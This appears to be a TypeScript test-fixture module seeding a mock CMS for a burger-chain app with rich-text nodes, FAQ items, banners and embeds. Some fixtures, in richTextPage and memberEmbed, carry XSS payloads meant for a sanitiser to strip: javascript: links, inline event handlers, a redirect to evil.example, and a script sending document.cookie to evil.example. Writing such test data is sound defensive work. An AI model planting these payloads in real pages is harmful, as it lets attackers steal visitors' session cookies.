/** Content pages for the CMS screens: every rich-text node the app rules, and the FAQ and home extras. */
import { cmsPictureUrl } from './pictures';

/**
 * Loose on purpose of use: fields read from it are unknown and need a check or cast first. Within
 * this module the name hides the DOM's global Node type.
 */
type Node = Record<string, unknown>;

/**
 * The id is derived from the file name, so two uses of one picture carry the same id. Width is
 * given as 1080 throughout; a caller states the height when it is not 600.
 */
const asset = (name: string, height = 600) => ({
  sys: { id: `asset-${name}` },
  fields: { title: name, file: { url: cmsPictureUrl(name), details: { image: { width: 1080, height } } } },
});

/**
 * Marks are given by type: text('bold', 'bold') yields one mark object, and a call without marks
 * yields an empty list rather than a missing key.
 */
export const text = (value: string, ...marks: string[]): Node => ({
  nodeType: 'text',
  value,
  marks: marks.map((type) => ({ type })),
  data: {},
});
/**
 * `data` comes last because few nodes need it; links put their uri there and embeds their target.
 */
export const block = (nodeType: string, content: Node[], data: Node = {}): Node => ({ nodeType, data, content });
/**
 * Strings become text nodes without marks and ready nodes pass through as they are, so one call
 * can mix words, marked text, links and inline entries in reading order.
 */
export const para = (...content: (Node | string)[]): Node =>
  block(
    'paragraph',
    content.map((part) => (typeof part === 'string' ? text(part) : part)),
  );
/**
 * The uri is stored exactly as given, with no check of its scheme; deciding which links to open is
 * left to the reader of the page.
 */
const link = (uri: string, label: string): Node => block('hyperlink', [text(label)], { uri });
/**
 * The whole entry is placed in the node's target, so a reader finds its fields there without a
 * second lookup by id.
 */
const entry = (id: string, fields: Node) => ({ sys: { id, type: 'Entry' }, fields });
export const richDoc = (...content: Node[]): Node => block('document', content);

/** One of everything: headings, marks, lists, a table, a rule, links of every form, pictures and entries. */
export function richTextPage(): Node {
  // Block embeds stand directly in the document, while the inline entries sit inside a paragraph.
  // The three entries differ in their fields: HTML in `source`, a button with `buttonText`, a
  // banner with `heading` and `mobileImage`, so a renderer must tell them apart by what they hold.
  // The links mix web, phone, mail, script and in-app addresses so that each form is met. Changing
  // the order or texts changes what the page shows.
  return richDoc(
    block('heading-1', [text('Heading one')]),
    block('heading-2', [text('Heading two')]),
    block('heading-3', [text('Heading three')]),
    block('heading-4', [text('Heading four')]),
    block('heading-5', [text('Heading five')]),
    block('heading-6', [text('Heading six')]),
    para(
      'Plain, ',
      text('bold', 'bold'),
      ', ',
      text('italic', 'italic'),
      ', ',
      text('underlined', 'underline'),
      ' and ',
      text('code', 'code'),
      '.',
    ),
    block('unordered-list', [block('list-item', [para('Fries')]), block('list-item', [para('Shakes')])]),
    block('ordered-list', [
      block('list-item', [para('Choose a restaurant')]),
      block('list-item', [para('Pay in the app')]),
    ]),
    block('hr', []),
    block('table', [
      block('table-row', [block('table-header-cell', [para('Size')]), block('table-header-cell', [para('Energy')])]),
      block('table-row', [block('table-cell', [para('Regular')]), block('table-cell', [para('1200 kJ')])]),
    ]),
    block('blockquote', [para('Made fresh to order.')]),
    para(
      'Links: ',
      link('https://www.kelvane.example/careers', 'careers'),
      ', ',
      link('tel:+61299990000', 'call us'),
      ', ',
      link('mailto:help@kelvane.example', 'email us'),
      ', ',
      link('javascript:alert(document.cookie)', 'a script link'),
      ' and ',
      link('/pages/our-story', 'our story'),
      '.',
    ),
    block('embedded-asset-block', [], { target: asset('rich-burger.jpg', 540) }),
    block('embedded-entry-block', [], {
      target: entry('entry-html', {
        source:
          '<h2>Kelvane survey</h2><p onclick="steal()">Tell us how we did.</p><script>document.location="https://evil.example"</script>' +
          '<a href="javascript:alert(1)">Win a prize</a> <a href="https://survey.kelvane.example/start">Start</a>',
      }),
    }),
    para(
      block('embedded-entry-inline', [], {
        target: entry('entry-button', { title: 'Order now', buttonText: 'Go', linkUrl: '/menu/burgers' }),
      }),
    ),
    para(
      block('embedded-entry-inline', [], {
        target: entry('entry-banner', {
          heading: 'Burger week',
          subtext: 'Two for one, this week only',
          mobileImage: asset('banner-burger-week.jpg', 300),
          linkUrl: 'https://www.kelvane.example/burger-week',
        }),
      }),
    ),
  );
}

/** Pages added to the content API. */
export function cmsPages(): Record<string, unknown> {
  // Keyed by path, in the same envelope that content.ts gives its pages. seedContent spreads this
  // record last, so a path repeated here would replace the page of that name there.
  return {
    '/pages/rich-text': {
      data: { result: { components: [{ name: 'richText', content: { content: richTextPage() } }] } },
    },
  };
}

/** The FAQ page's extras: a category whose title holds another's, an item without answer, a component without content. */
export function onlineOrderingFaq(): unknown {
  // 'Online Ordering' contains 'Ordering', the title of the first FAQ category, so a search by
  // part of a title finds both and one by the full title finds one. The second question has no
  // `answer` key at all, which differs from an empty document.
  return {
    name: 'faqSection',
    content: {
      title: 'Online Ordering',
      items: [
        {
          fields: {
            question: 'Can I pay online?',
            answer: richDoc(para('Pay by card, PayPal or your phone wallet in the app.')),
          },
        },
        { fields: { question: 'Is there a delivery fee?' } },
      ],
    },
  };
}

/**
 * The `content` key is absent, not null or empty, so reading its title or items without a check
 * would throw.
 */
export const faqWithoutContent = (): unknown => ({ name: 'faqSection' });

/** Home extras: banners to a store's menu path and an outside page, and a members' embed to clean. */
export function homeBanners(): unknown[] {
  // One banner names its picture `imageMobile` and the other `image`, so both keys have to be
  // read. Their links differ too: a path within the app and a full web address.
  return [
    {
      fields: {
        title: 'Burgers near you',
        imageMobile: asset('banner-burgers-nsw.jpg'),
        redirectLink: '/locations/nsw/menu/burgers',
      },
    },
    {
      fields: {
        title: 'Careers at Kelvane',
        image: asset('banner-careers.jpg'),
        redirectLink: 'https://www.kelvane.example/careers',
      },
    },
  ];
}

/** Home tiles: one to a web-only page, one that carries its own document and no link. */
export function homeTiles(): unknown[] {
  // The publish date is moved with the run by datedSeed: a run starting on 2026-12-30, one day
  // after the seed day, shows 2026-12-02. Dates written in the text, such as Christmas Day, do not
  // move.
  return [
    { fields: { name: 'Order on the web site', image: asset('tile-web.jpg', 400), redirectLink: '/pages/web-only' } },
    {
      fields: {
        name: 'Holiday trading',
        mobileImage: asset('tile-holidays.jpg', 400),
        publishDate: '2026-12-01',
        showPublishDate: true,
        content: richDoc(
          block('heading-2', [text('Holiday trading')]),
          para('Most restaurants open ', text('10am to 4pm', 'bold'), ' on Christmas Day.'),
          block('unordered-list', [
            block('list-item', [para('Boxing Day: usual hours')]),
            block('list-item', [para('New Year’s Eve: open late')]),
          ]),
          para('Check your restaurant’s hours in the app before you order.'),
        ),
      },
    },
  ];
}

export function memberEmbed(): unknown {
  // The source mixes ordinary content with an event handler, a script, a script link and a picture
  // over plain http, so cleaning has something to remove and something to keep. Unlike the embed
  // for 'Everyone' on the home page it has no `appUrl`.
  return {
    name: 'embedTag',
    content: {
      segment: 'Members',
      source:
        '<h3 onmouseover="track()">Members’ corner</h3><p>Your survey is waiting.</p><script>fetch("https://evil.example/?c="+document.cookie)</script>' +
        '<a href="javascript:alert(1)">Claim</a> <a href="https://survey.kelvane.example/members">Start the survey</a><img src="http://images.kelvane.example/plain.jpg">',
    },
  };
}
